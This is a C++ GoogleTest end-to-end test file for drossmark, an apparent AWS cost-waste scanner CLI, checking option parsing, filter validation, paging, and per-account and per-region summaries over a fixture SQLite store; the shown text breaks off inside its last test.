// The command line as a user meets it, through the real binary: repeated options, filters that name
// their choices, paging that says what it leaves out, option values refused before any AWS call, and
// organization scans shown account by account.
#include <gtest/gtest.h>
#include <sqlite3.h>
#include <unistd.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <map>
#include <regex>
#include <set>
#include <sstream>
#include <tuple>

#include "drossmark/output/manifest.hpp"
#include "drossmark/rules/kit/account_guard.hpp"
#include "drossmark/rules/registry.hpp"
#include "drossmark/store/database.hpp"
#include "drossmark/util/json.hpp"
#include "e2e/process.hpp"

namespace drossmark::testing {
namespace {
using core::schemas::Category;
using core::schemas::Confidence;
using core::schemas::Finding;

constexpr const char* ACCOUNT_A = "111111111111";
constexpr const char* ACCOUNT_B = "222222222222";

class CommandLine : public ::testing::Test {
 protected:
  std::filesystem::path dir = std::filesystem::temp_directory_path() /
                              ("drossmark-cli-e2e-" + std::to_string(::getpid()) + "-" +
                               ::testing::UnitTest::GetInstance()->current_test_info()->name());
  std::string db = (dir / "findings.db").string();

  void SetUp() override { std::filesystem::create_directories(dir); }
  void TearDown() override { std::filesystem::remove_all(dir); }

  // The binary with no credentials, profile or emulator of this machine: any AWS call would fail
  // with exit code 4, so exit code 2 shows a value was refused before one.
  ProcessResult drossmark(std::vector<std::string> args,
                          const std::map<std::string, std::optional<std::string>>& extra_env = {}) {
    args.insert(args.begin(), DROSSMARK_BINARY);
    auto env = isolated_aws_env(dir.string(), "http://127.0.0.1:9");
    for (const auto& [k, v] : extra_env) env[k] = v;
    return run_process(args, env);
  }
  // A store command against the fixture database.
  ProcessResult stored(std::vector<std::string> args) {
    args.insert(args.end(), {"--db", db});
    return drossmark(args);
  }

  static Finding finding(const std::string& resource, const std::string& account, const std::string& rule,
                         Category category, Confidence confidence, const std::string& label, double score,
                         double waste) {
    return Finding{.tenant_id = "default",
                   .account_id = account,
                   .region = "us-east-1",
                   .resource_id = resource,
                   .resource_type = "ec2:instance",
                   .rule_id = rule,
                   .category = category,
                   .confidence = confidence,
                   .estimated_monthly_waste_usd = waste,
                   .scanned_at = "2026-06-01T00:00:00+00:00",
                   .priority_score = score,
                   .priority_label = label};
  }
  // rules_run: the rules the scan ran (none recorded: a scan of an earlier version).
  std::string store(std::vector<Finding> findings,
                    const std::string& scanned_at = "2026-06-01T00:00:00+00:00",
                    std::vector<std::string> regions = {"us-east-1"},
                    std::optional<std::vector<std::string>> rules_run = std::nullopt,
                    std::vector<std::string> accounts = {}) {
    store::database::FindingsStore s(db);
    s.init_db();
    output::manifest::ScanEnvelopeFields fields{.tenant_id = "default",
                                                .provider = "aws",
                                                .regions = std::move(regions),
                                                .scan_profile = "quick",
                                                .findings = std::move(findings),
                                                .scanned_at = scanned_at};
    fields.rules_run = std::move(rules_run);
    const std::string id =
        s.store_scan(output::manifest::ScanEnvelope(std::move(fields)), {}, {.accounts = std::move(accounts)});
    s.close();
    return id;
  }
  // An organization scan: two accounts, several rules, categories, confidences and priorities. The
  // two P2 findings have scores in the opposite order of their waste.
  void store_organization_scan() {
    store({
        finding("i-stopped", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.60, 10.0),
        finding("nat-idle", ACCOUNT_A, "AWS-NGW-001", Category::IDLE, Confidence::MEDIUM, "P2", 0.55, 50.0),
        finding("ami-old", ACCOUNT_B, "AWS-AMI-001", Category::ORPHANED, Confidence::LOW, "P3", 0.30, 4.0),
        finding("i-hub", ACCOUNT_B, "HUB-Rightsize", Category::OVERPROVISIONED, Confidence::HIGH, "P1", 0.90,
                7.0),
    });
  }
  static std::set<std::string> resources(const std::string& json) {
    std::set<std::string> out;
    for (const auto& f : Json::parse(json)) out.insert(f["resource_id"].get<std::string>());
    return out;
  }
};

TEST_F(CommandLine, NoCommandPrintsUsageOnStandardErrorAndExitsTwo) {
  for (const std::vector<std::string>& args : {std::vector<std::string>{}, {"-v"}}) {
    const auto r = drossmark(args);
    EXPECT_EQ(r.exit_code, 2) << r.err;
    EXPECT_EQ(r.out, "");
    for (const char* word : {"Usage", "scan", "findings", "Exit codes"})
      EXPECT_NE(r.err.find(word), std::string::npos) << word << "\n" << r.err;
  }
}

TEST_F(CommandLine, RepeatedOptionsAddUpWithCommaLists) {
  const auto plan =
      drossmark({"scan", "--dry-run", "--region", "us-east-1", "--region", "eu-west-1,ap-south-1", "--rules",
                 "AWS-EC2-001", "--rules", "AWS-NGW-001,AWS-EC2-001", "--threshold",
                 "AWS-EC2-001.idle_days=30", "--threshold", "AWS-RI-002.warning_days=90", "--import",
                 "compute-optimizer", "--import", "cost-optimization-hub"});
  ASSERT_EQ(plan.exit_code, 0) << plan.err;
  const Json doc = Json::parse(plan.out);
  EXPECT_EQ(doc["regions"], Json::array({"us-east-1", "eu-west-1", "ap-south-1"}));
  EXPECT_EQ(doc["rule_count"], 2);

  // The second value of each repeated option is read: a bad one is named.
  struct Case {
    std::vector<std::string> args;
    const char* message;
  } cases[] = {
      {{"--region", "us-east-1", "--region", "mars-1"}, "'mars-1' is not an AWS region code"},
      {{"--org", "--role-name", "Audit", "--exclude-account", "123456789012", "--exclude-account", "12"},
       "'12' is not an AWS account id"},
      {{"--threshold", "AWS-EC2-001.idle_days=30", "--threshold", "AWS-EC2-001.idle_dayz=3"},
       "has no threshold 'idle_dayz'"},
      {{"--rules", "AWS-EC2-001", "--rules", "AWS-NOPE-001"}, "unknown rule 'AWS-NOPE-001'"},
      {{"--import", "compute-optimizer", "--import", "trusted-advisor"}, "unknown source 'trusted-advisor'"},
  };
  for (auto& c : cases) {
    c.args.insert(c.args.begin(), "scan");
    const auto r = drossmark(c.args);
    EXPECT_EQ(r.exit_code, 2) << r.err;
    EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
  }
  const auto policy = drossmark({"permissions", "--rules", "AWS-EC2-001", "--rules", "AWS-NGW-001",
                                 "--import", "compute-optimizer", "--import", "cost-optimization-hub"});
  ASSERT_EQ(policy.exit_code, 0) << policy.err;
  // One document: the first part when the reference map's reads make the policy longer than IAM takes.
  const Json printed = Json::parse(policy.out);
  const std::string actions = printed["Statement"][0]["Action"].dump();
  EXPECT_NE(actions.find("ec2:DescribeNatGateways"), std::string::npos) << actions;
}

TEST_F(CommandLine, ThresholdsAndScanTimesOutsideWhatAScanTakesAreRefusedBeforeAnyAwsCall) {
  struct Case {
    std::vector<std::string> args;
    const char* message;
  } cases[] = {
      {{"--threshold", "AWS-EC2-001.idle_days=0"},
       "AWS-EC2-001.idle_days must be greater than 0 and at most 3650 (ten years), got 0.0"},
      {{"--threshold", "AWS-EC2-001.idle_days=99999"}, "at most 3650 (ten years), got 99999.0"},
      {{"--threshold", "AWS-EC2-001.idle_days=-3"}, "AWS-EC2-001.idle_days must be greater than 0"},
      {{"--threshold", "AWS-SM-002.lookback_days=1000"},
       "must be a whole number of days from 1 to 455, got 1000.0"},
      {{"--threshold", "AWS-SM-002.lookback_days=2.5"},
       "must be a whole number of days from 1 to 455, got 2.5"},
      {{"--scan-time", "9999-12-31"}, "is more than a year ahead"},
      {{"--scan-time", "2005-12-31T23:59:59Z"}, "is before 2006"},
  };
  for (auto& c : cases) {
    c.args.insert(c.args.begin(), {"scan", "--region", "us-east-1", "--db", db});
    const auto r = drossmark(c.args);
    EXPECT_EQ(r.exit_code, 2) << r.err;
    EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
  }
  EXPECT_FALSE(std::filesystem::exists(db));

  // Values the rules take pass on to the scan, which then wants credentials.
  const auto accepted =
      drossmark({"scan", "--region", "us-east-1", "--db", db, "--threshold", "AWS-EC2-001.idle_days=0.5",
                 "--threshold", "AWS-SM-002.lookback_days=455", "--threshold",
                 "AWS-EC2-004.min_generation_gap=0", "--scan-time", "2006-01-01"});
  EXPECT_EQ(accepted.exit_code, 4) << accepted.err;
}

TEST_F(CommandLine, FiltersMatchWithoutRegardToCaseAndRefuseUnknownValues) {
  store_organization_scan();
  struct Match {
    std::vector<std::string> args;
    std::set<std::string> resources;
  } matches[] = {
      {{"--confidence", "high"}, {"i-stopped", "i-hub"}},
      {{"--category", "Idle"}, {"i-stopped", "nat-idle"}},
      {{"--category", "OVERPROVISIONED"}, {"i-hub"}},
      {{"--priority", "p2"}, {"i-stopped", "nat-idle"}},
      {{"--rule", "aws-ngw-001"}, {"nat-idle"}},
      {{"--rule", "hub-rightsize"}, {"i-hub"}},  // an imported finding's rule, known from the store
      {{"--account", ACCOUNT_B}, {"ami-old", "i-hub"}},
      {{"--account", ACCOUNT_A, "--confidence", "Medium"}, {"nat-idle"}},
  };
  for (auto& m : matches) {
    m.args.insert(m.args.begin(), {"findings", "--json"});
    const auto r = stored(m.args);
    ASSERT_EQ(r.exit_code, 0) << m.args[2] << r.err;
    EXPECT_EQ(resources(r.out), m.resources) << m.args[2] << " " << m.args[3];
  }
  const auto summary = stored({"summary", "--json", "--confidence", "low", "--rule", "Aws-Ami-001"});
  ASSERT_EQ(summary.exit_code, 0) << summary.err;
  EXPECT_EQ(Json::parse(summary.out)["total_findings"], 1);

  struct Refusal {
    std::vector<std::string> args;
    const char* message;
  } refusals[] = {
      {{"findings", "--confidence", "certain"}, "--confidence: unknown value 'certain'"},
      {{"findings", "--category", "idel"}, "orphaned, idle, overprovisioned, commitment_mismatch"},
      {{"findings", "--priority", "P5"}, "Choose from: P1, P2, P3, P4"},
      {{"findings", "--impact-reach", "huge"}, "Choose from: LOW, MEDIUM, HIGH, CRITICAL"},
      {{"findings", "--rule", "AWS-EC2-999"}, "AWS-EC2-001"},
      {{"findings", "--rule", "AWS-EC2-999"}, "HUB-Rightsize"},
      {{"findings", "--account", "1234"}, "'1234' is not an AWS account id"},
      {{"summary", "--category", "wasted"}, "--category: unknown value 'wasted'"},
      {{"summary", "--rule", "nope"}, "--rule: unknown value 'nope'"},
  };
  for (const auto& c : refusals) {
    const auto r = stored(c.args);
    EXPECT_EQ(r.exit_code, 2) << c.args[1] << r.out;
    EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
  }
}

// --drift-status matches the statuses stored findings carry, without regard to case; another value is
// refused with those it takes, and a store whose findings carry none says so instead of answering
// with an empty list.
TEST_F(CommandLine, DriftStatusFiltersOnStoredStatusesOrIsRefused) {
  store_organization_scan();
  const auto none = stored({"findings", "--drift-status", "RECURRING"});
  EXPECT_EQ(none.exit_code, 2) << none.out;
  EXPECT_NE(none.err.find("--drift-status: no stored finding of tenant default has a drift status"),
            std::string::npos)
      << none.err;

  auto recurring = finding("i-again", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 9.0);
  recurring.drift_status = "RECURRING";
  store({recurring, finding("i-new", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 3.0)},
        "2026-06-02T00:00:00+00:00");
  const auto matched = stored({"findings", "--json", "--drift-status", "recurring"});
  ASSERT_EQ(matched.exit_code, 0) << matched.err;
  EXPECT_EQ(resources(matched.out), std::set<std::string>{"i-again"});
  const auto other = stored({"findings", "--drift-status", "new"});
  EXPECT_EQ(other.exit_code, 2) << other.out;
  EXPECT_NE(other.err.find("--drift-status: unknown value 'new'"), std::string::npos) << other.err;
  EXPECT_NE(other.err.find("Choose from: RECURRING"), std::string::npos) << other.err;
}

TEST_F(CommandLine, OrganizationScansAreShownAccountByAccount) {
  store_organization_scan();
  const auto table = stored({"findings"});
  ASSERT_EQ(table.exit_code, 0) << table.err;
  std::istringstream lines(table.out);
  std::vector<std::string> rows;
  for (std::string line; std::getline(lines, line);) rows.push_back(line);
  ASSERT_EQ(rows.size(), 5u) << table.out;
  EXPECT_TRUE(std::regex_search(rows[0], std::regex("REGION +ACCOUNT +RESOURCE$"))) << rows[0];
  // P1 first; the two P2 findings by waste, whatever their scores; then P3.
  const std::vector<std::pair<std::string, std::string>> order = {
      {"i-hub", ACCOUNT_B}, {"nat-idle", ACCOUNT_A}, {"i-stopped", ACCOUNT_A}, {"ami-old", ACCOUNT_B}};
  for (std::size_t i = 0; i < order.size(); ++i) {
    EXPECT_NE(rows[i + 1].find(order[i].first), std::string::npos) << rows[i + 1];
    EXPECT_NE(rows[i + 1].find(order[i].second), std::string::npos) << rows[i + 1];
  }

  const auto summary = stored({"summary"});
  ASSERT_EQ(summary.exit_code, 0) << summary.err;
  EXPECT_TRUE(
      std::regex_search(summary.out, std::regex("ACCOUNT +FINDINGS +MONTHLY\n" + std::string(ACCOUNT_A) +
                                                " +2 +\\$60\\.00\n" + ACCOUNT_B + " +2 +\\$11\\.00\n")))
      << summary.out;
  const auto json = stored({"summary", "--json"});
  ASSERT_EQ(json.exit_code, 0) << json.err;
  EXPECT_EQ(Json::parse(json.out)["by_account"],
            Json::parse(R"({"111111111111": {"count": 2, "monthly_waste_usd": 60.0},
                            "222222222222": {"count": 2, "monthly_waste_usd": 11.0}})"));
}

TEST_F(CommandLine, OneAccountScansKeepTheirShortForm) {
  store({finding("i-stopped", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 10.0)});
  const auto table = stored({"findings"});
  ASSERT_EQ(table.exit_code, 0) << table.err;
  EXPECT_EQ(table.out.find("ACCOUNT"), std::string::npos) << table.out;
  const auto json = stored({"summary", "--json"});
  ASSERT_EQ(json.exit_code, 0) << json.err;
  EXPECT_FALSE(Json::parse(json.out).contains("by_account"));
}

TEST_F(CommandLine, FindingsSayWhenTheyShowFewerThanExist) {
  std::vector<Finding> many;
  for (int i = 0; i < 150; ++i)
    many.push_back(finding("vol-" + std::to_string(i), ACCOUNT_A, "AWS-EC2-001", Category::IDLE,
                           Confidence::HIGH, "P3", 0.3, 1.0));
  store(std::move(many));

  const auto page = stored({"findings", "--json"});
  ASSERT_EQ(page.exit_code, 0) << page.err;
  EXPECT_EQ(Json::parse(page.out).size(), 100u);
  EXPECT_NE(page.err.find("showing findings 1-100 of 150; --offset N and --limit N show others"), std::string::npos) << page.err;

  const auto table = stored({"findings", "--limit", "20", "--offset", "140"});
  ASSERT_EQ(table.exit_code, 0) << table.err;
  EXPECT_NE(table.err.find("showing findings 141-150 of 150;"), std::string::npos) << table.err;

  const auto all = stored({"findings", "--json", "--all"});
  ASSERT_EQ(all.exit_code, 0) << all.err;
  EXPECT_EQ(Json::parse(all.out).size(), 150u);
  EXPECT_EQ(all.err, "");

  const auto both = stored({"findings", "--all", "--limit", "5"});
  EXPECT_EQ(both.exit_code, 2) << both.err;

  // Past the last: there are findings, only none on that page.
  const auto past = stored({"findings", "--offset", "160"});
  ASSERT_EQ(past.exit_code, 0) << past.err;
  EXPECT_EQ(past.out, "No findings at --offset 160: there are 150 findings (--offset 0 shows the first).\n");
}

// The page is cut after ranking: a store of many small findings stored first (in finding id order) and
// a few large ones shows the largest under --limit, in the table and under --json.
TEST_F(CommandLine, FindingsShowTheLargestWasteFirstUnderALimit) {
  std::vector<Finding> findings;
  char id[32];
  for (int i = 0; i < 120; ++i) {
    Finding f = finding("snap-" + std::to_string(i), ACCOUNT_A, "AWS-EBS-002", Category::ORPHANED,
                        Confidence::HIGH, "P3", 0.3, 0.05);
    std::snprintf(id, sizeof id, "a-%03d", i);
    f.finding_id = id;
    findings.push_back(std::move(f));
  }
  for (const auto& [resource, waste] : std::vector<std::pair<std::string, double>>{
           {"vol-mid", 10.0}, {"vol-big", 40.0}, {"nat-big", 32.85}}) {
    Finding f =
        finding(resource, ACCOUNT_A, "AWS-EBS-001", Category::ORPHANED, Confidence::HIGH, "P3", 0.3, waste);
    f.finding_id = "z-" + resource;
    findings.push_back(std::move(f));
  }
  store(std::move(findings));

  const auto json = stored({"findings", "--limit", "2", "--json"});
  ASSERT_EQ(json.exit_code, 0) << json.err;
  const Json page = Json::parse(json.out);
  ASSERT_EQ(page.size(), 2u);
  EXPECT_EQ(page[0]["resource_id"], "vol-big");
  EXPECT_EQ(page[1]["resource_id"], "nat-big");
  EXPECT_NE(json.err.find("showing findings 1-2 of 123;"), std::string::npos) << json.err;

  const auto table = stored({"findings", "--limit", "3"});
  ASSERT_EQ(table.exit_code, 0) << table.err;
  const auto big = table.out.find("vol-big"), nat = table.out.find("nat-big"),
             mid = table.out.find("vol-mid");
  ASSERT_NE(mid, std::string::npos) << table.out;
  EXPECT_TRUE(big < nat && nat < mid) << table.out;
  EXPECT_EQ(table.out.find("snap-"), std::string::npos) << table.out;

  // The next page goes on where the first stopped.
  const auto next = stored({"findings", "--limit", "2", "--offset", "2", "--json"});
  ASSERT_EQ(next.exit_code, 0) << next.err;
  EXPECT_EQ(Json::parse(next.out)[0]["resource_id"], "vol-mid");
}

// Values that would match nothing because of a slip are refused (exit 2) naming what would do, never
// answered with "No findings." or a scan of something else; refused before any AWS call.
TEST_F(CommandLine, InputThatCouldOnlyMatchNothingIsRefusedNamingTheChoices) {
  store_organization_scan();
  const auto model = dir / "model.json";
  std::ofstream(model) << R"({"ce": {"GetSavingsPlansCoverage": {"cost_per_request": 0.01}}})";
  const auto unknown_service = dir / "other.json";
  std::ofstream(unknown_service) << R"({"costexplorer": {"get_cost": {"cost_per_request": 0.01}}})";
  struct Refusal {
    std::vector<std::string> args;
    std::map<std::string, std::optional<std::string>> env;
    std::vector<std::string> said;
  } refusals[] = {
      {{"findings", "--region", "eu-west-9", "--db", db},
       {},
       {"--region: unknown value 'eu-west-9'", "us-east-1"}},
      {{"summary", "--region", "eu-west-9", "--db", db}, {}, {"--region: unknown value 'eu-west-9'"}},
      {{"findings", "--resource-type", "ec2:volumes", "--db", db},
       {},
       {"--resource-type: unknown value 'ec2:volumes'", "ec2:volume", "ec2:instance"}},
      {{"findings", "--scan-id", "nope", "--db", db},
       {},
       {"--scan-id: no scan 'nope' for tenant default", "Stored scans"}},
      {{"summary", "--scan-id", "nope", "--db", db}, {}, {"--scan-id: no scan 'nope'"}},
      // A check this build does not make is told as that, not answered with every rule id there is.
      {{"findings", "--rule", "aws-ebs-001", "--db", db},
       {},
       {"--rule: no rule of this build checks AWS-EBS-001, so no finding has it", "What it does not check"}},
      {{"summary", "--rule", "AWS-EIP-001", "--db", db}, {}, {"--rule: no rule of this build checks AWS-EIP-001"}},
      {{"findings", "--account", "333333333333", "--db", db},
       {},
       {"--account: unknown value '333333333333'", "111111111111, 222222222222"}},
      {{"scan", "--region", "", "--db", db}, {}, {"--region: '' is not an AWS region code"}},
      {{"scan", "--region", " , ", "--db", db}, {}, {"is not an AWS region code"}},
      {{"scan", "--db", db},
       {{"AWS_REGION", "eu west 1"}},
       {"AWS_REGION: 'eu west 1' is not an AWS region code"}},
      {{"scan", "--dry-run"}, {{"AWS_DEFAULT_REGION", "EU-WEST-1"}}, {"AWS_DEFAULT_REGION: 'EU-WEST-1'"}},
      {{"scan", "--dry-run", "--region", "us-east-1", "--cost-model", model.string()},
       {},
       {"no rule calls ce.GetSavingsPlansCoverage", R"({"ce": {"get_savings_plans_coverage": {...}}})"}},
      {{"scan", "--dry-run", "--region", "us-east-1", "--cost-model", unknown_service.string()},
       {},
       {"no rule calls costexplorer.get_cost", "get_metric_statistics"}},
  };
  for (const auto& c : refusals) {
    const auto r = drossmark(c.args, c.env);
    EXPECT_EQ(r.exit_code, 2) << c.args[0] << " " << c.args[1] << "\n" << r.err;
    EXPECT_EQ(r.out, "") << c.args[1];
    for (const auto& text : c.said) EXPECT_NE(r.err.find(text), std::string::npos) << text << "\n" << r.err;
  }

  // What the store knows is taken in any case.
  const auto typed =
      stored({"findings", "--json", "--resource-type", "EC2:INSTANCE", "--region", "US-EAST-1"});
  ASSERT_EQ(typed.exit_code, 0) << typed.err;
  EXPECT_EQ(Json::parse(typed.out).size(), 4u);

  // Without a cost model the plan prices nothing: its costs keep their types (numbers, as the
  // planner writes them) and a key of its own says they are not an estimate.
  const auto plan = drossmark({"scan", "--dry-run", "--region", "us-east-1"});
  ASSERT_EQ(plan.exit_code, 0) << plan.err;
  const Json doc = Json::parse(plan.out);
  EXPECT_TRUE(doc["summary"]["estimated_min_cost_usd"].is_number_float());
  EXPECT_TRUE(doc["summary"]["estimated_max_cost_usd"].is_number_float());
  EXPECT_EQ(doc["summary"]["cost_estimate"], "not estimated");
  long long billable = 0;
  for (const auto& entry : doc["api_calls"])
    for (const auto& call : entry["calls"])
      if (call["billable"] == true) {
        ++billable;
        if (call.contains("cost_usd")) {
          EXPECT_EQ(call["cost_usd"], 0) << call.dump();
          EXPECT_TRUE(call["cost_usd"].is_number_integer()) << call.dump();
        }
      }
  ASSERT_GT(billable, 0);
  EXPECT_NE(plan.err.find("Cost not estimated: " + std::to_string(billable) + " billable call"),
            std::string::npos)
      << plan.err;
}

// One store, two accounts scanned one after the other: every listing names the account, --account
// picks that account's latest scan, and the switch of "latest" to another account is said.
TEST_F(CommandLine, ScansOfSeveralAccountsInOneStoreNameTheirAccount) {
  const std::string scan_a =
      store({finding("i-a", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 10.0)},
            "2026-06-01T00:00:00+00:00");
  const std::string scan_b =
      store({finding("i-b", ACCOUNT_B, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 25.0)},
            "2026-06-02T00:00:00+00:00");

  const auto scans = stored({"scans"});
  ASSERT_EQ(scans.exit_code, 0) << scans.err;
  EXPECT_TRUE(std::regex_search(scans.out, std::regex("SCANNED AT +ACCOUNT +FINDINGS"))) << scans.out;
  EXPECT_TRUE(std::regex_search(scans.out, std::regex(scan_b + " .* " + ACCOUNT_B + " "))) << scans.out;
  EXPECT_TRUE(std::regex_search(scans.out, std::regex(scan_a + " .* " + ACCOUNT_A + " "))) << scans.out;
  const auto scans_json = stored({"scans", "--json"});
  ASSERT_EQ(scans_json.exit_code, 0);
  EXPECT_EQ(Json::parse(scans_json.out)[0]["accounts"], Json::array({ACCOUNT_B}));

  const std::string note = "note: the latest scan (" + scan_b + ") is of account " + ACCOUNT_B +
                           ", the one before it of account " + ACCOUNT_A;
  const auto latest = stored({"findings"});
  ASSERT_EQ(latest.exit_code, 0) << latest.err;
  EXPECT_NE(latest.err.find(note), std::string::npos) << latest.err;
  EXPECT_TRUE(
      std::regex_search(latest.out, std::regex("ACCOUNT +RESOURCE\n.*" + std::string(ACCOUNT_B) + " +i-b")))
      << latest.out;

  const auto summary = stored({"summary", "--json"});
  ASSERT_EQ(summary.exit_code, 0) << summary.err;
  EXPECT_NE(summary.err.find(note), std::string::npos) << summary.err;
  EXPECT_EQ(Json::parse(summary.out)["by_account"],
            Json::parse(R"({"222222222222": {"count": 1, "monthly_waste_usd": 25.0}})"));

  // --account: that account's latest scan, and no note.
  const auto of_a = stored({"summary", "--json", "--account", ACCOUNT_A});
  ASSERT_EQ(of_a.exit_code, 0) << of_a.err;
  EXPECT_EQ(Json::parse(of_a.out)["total_monthly_waste_usd"], 10.0);
  EXPECT_EQ(of_a.err, "");
  const auto listed_a = stored({"findings", "--json", "--account", ACCOUNT_A});
  ASSERT_EQ(listed_a.exit_code, 0) << listed_a.err;
  EXPECT_EQ(resources(listed_a.out), std::set<std::string>{"i-a"});
  // Over every scan, each account's waste.
  const auto all = stored({"summary", "--all-scans"});
  ASSERT_EQ(all.exit_code, 0) << all.err;
  EXPECT_TRUE(std::regex_search(
      all.out, std::regex(std::string(ACCOUNT_B) + " +1 +\\$25\\.00\n" + ACCOUNT_A + " +1 +\\$10\\.00\n")))
      << all.out;
  EXPECT_EQ(all.err, "");
}

// A summary over every scan adds each account once, from its latest scan: an account scanned again is
// not counted twice, an organization scan still counts for the accounts no later scan covered, and the
// summary says which scans it added.
TEST_F(CommandLine, SummaryOverEveryScanAddsTheLatestScanOfEachAccount) {
  const std::string org =
      store({finding("i-a1", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 10.0),
             finding("i-b1", ACCOUNT_B, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 25.0)},
            "2026-06-01T00:00:00+00:00");
  store({finding("i-a2", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 12.5)},
        "2026-06-02T00:00:00+00:00");
  const std::string latest_a =
      store({finding("i-a3", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 3.0)},
            "2026-06-03T00:00:00+00:00");

  const auto json = stored({"summary", "--all-scans", "--json"});
  ASSERT_EQ(json.exit_code, 0) << json.err;
  const Json summary = Json::parse(json.out);
  EXPECT_EQ(summary["total_monthly_waste_usd"], 28.0);  // $3 of A's latest scan and $25 of B's
  EXPECT_EQ(summary["total_findings"], 2);
  EXPECT_EQ(summary["by_account"], Json::parse(R"({"222222222222": {"count": 1, "monthly_waste_usd": 25.0},
                                                   "111111111111": {"count": 1, "monthly_waste_usd": 3.0}})"));
  EXPECT_EQ(summary["scans_summed"],
            Json::parse("[{\"scan_id\": \"" + latest_a + "\", \"account_id\": \"" + ACCOUNT_A +
                        "\", \"regions\": [\"us-east-1\"]}, {\"scan_id\": \"" + org +
                        "\", \"account_id\": \"" + ACCOUNT_B + "\", \"regions\": [\"us-east-1\"]}]"));
  EXPECT_EQ(summary["older_scans_not_added"], 1);

  const auto text = stored({"summary", "--all-scans"});
  ASSERT_EQ(text.exit_code, 0) << text.err;
  EXPECT_EQ(
      text.out.rfind("Summed: the latest scan of each account and region (2 accounts, 1 region, 2 scans); 1 "
                     "older scan of the same accounts and regions not added again\n",
                     0),
      0u)
      << text.out;
  EXPECT_NE(text.out.find("Monthly waste:  $28.00\n"), std::string::npos) << text.out;

  // One account: its latest scan alone.
  const auto of_a = stored({"summary", "--all-scans", "--json", "--account", ACCOUNT_A});
  ASSERT_EQ(of_a.exit_code, 0) << of_a.err;
  EXPECT_EQ(Json::parse(of_a.out)["total_monthly_waste_usd"], 3.0);
  EXPECT_EQ(Json::parse(of_a.out)["older_scans_not_added"], 2);
}

// Over every scan, each account and region holds the findings of the latest scan that read it: a later
// scan of one region leaves the other region's findings from the scan before it, a resource the later
// scan no longer found is gone, each row says which scan it comes from, and ids are taken by their
// unique start.
TEST_F(CommandLine, ViewsOverEveryScanHoldTheLatestScanOfEachRegion) {
  auto at = [](Finding f, const std::string& region) {
    f.region = region;
    f.finding_hash = core::schemas::compute_finding_hash(f.tenant_id, f.account_id, f.region, f.resource_id,
                                                         f.rule_id);
    return f;
  };
  const std::string both = store(
      {at(finding("i-east", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 10.0),
          "us-east-1"),
       at(finding("i-west", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 20.0),
          "eu-west-1")},
      "2026-06-01T00:00:00+00:00", {"us-east-1", "eu-west-1"});
  const std::string east =
      store({finding("i-east-2", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 5.0)},
            "2026-06-02T00:00:00+00:00", {"us-east-1"});

  const auto json = stored({"summary", "--all-scans", "--json"});
  ASSERT_EQ(json.exit_code, 0) << json.err;
  const Json summary = Json::parse(json.out);
  EXPECT_EQ(summary["total_monthly_waste_usd"], 25.0);  // i-west of the first scan, i-east-2 of the second
  EXPECT_EQ(summary["total_findings"], 2);
  EXPECT_EQ(summary["scans_summed"],
            Json::parse("[{\"scan_id\": \"" + east + "\", \"account_id\": \"" + ACCOUNT_A +
                        "\", \"regions\": [\"us-east-1\"]}, {\"scan_id\": \"" + both +
                        "\", \"account_id\": \"" + ACCOUNT_A + "\", \"regions\": [\"eu-west-1\"]}]"));
  EXPECT_EQ(summary["older_scans_not_added"], 0);

  const auto listed = stored({"findings", "--all-scans", "--json"});
  ASSERT_EQ(listed.exit_code, 0) << listed.err;
  std::map<std::string, std::string> scan_of;
  for (const Json& f : Json::parse(listed.out)) scan_of[f["resource_id"]] = f["scan_id"];
  EXPECT_EQ(scan_of, (std::map<std::string, std::string>{{"i-east-2", east}, {"i-west", both}}));
  const auto table = stored({"findings", "--all-scans"});
  ASSERT_EQ(table.exit_code, 0) << table.err;
  EXPECT_NE(
      table.out.find("Listed: the latest scan of each account and region (1 account, 2 regions, 2 scans)"),
      std::string::npos)
      << table.out;
  EXPECT_TRUE(std::regex_search(table.out, std::regex("SCAN +RESOURCE\n")));
  EXPECT_TRUE(std::regex_search(table.out, std::regex(both.substr(0, 8) + " +i-west\n"))) << table.out;
  EXPECT_TRUE(std::regex_search(table.out, std::regex(east.substr(0, 8) + " +i-east-2\n"))) << table.out;
  EXPECT_EQ(table.out.find("i-east\n"), std::string::npos) << table.out;

  // A scan id by its start, in every command that takes one.
  const auto first = stored({"summary", "--scan-id", both.substr(0, 6), "--json"});
  ASSERT_EQ(first.exit_code, 0) << first.err;
  EXPECT_EQ(Json::parse(first.out)["total_monthly_waste_usd"], 30.0);
  const auto unknown = stored({"findings", "--scan-id", "zz"});
  EXPECT_EQ(unknown.exit_code, 2);
  EXPECT_NE(unknown.err.find("no scan 'zz'"), std::string::npos) << unknown.err;
  const auto html = stored(
      {"report", "--format", "html", "--scan-id", east.substr(0, 5), "--out", (dir / "east.html").string()});
  EXPECT_EQ(html.exit_code, 0) << html.err;
  const auto ids = stored({"findings", "--json", "--scan-id", east});
  ASSERT_EQ(ids.exit_code, 0) << ids.err;
  const std::string finding_id = Json::parse(ids.out).at(0)["finding_id"];
  // Deleting and acting take no id from a few characters: eight at least, and they name the id they took.
  const auto short_fix = stored({"remediate", finding_id.substr(0, 7)});
  EXPECT_EQ(short_fix.exit_code, 2) << short_fix.err;
  const auto short_gone = stored({"delete-scan", both.substr(0, 6)});
  EXPECT_EQ(short_gone.exit_code, 2) << short_gone.err;
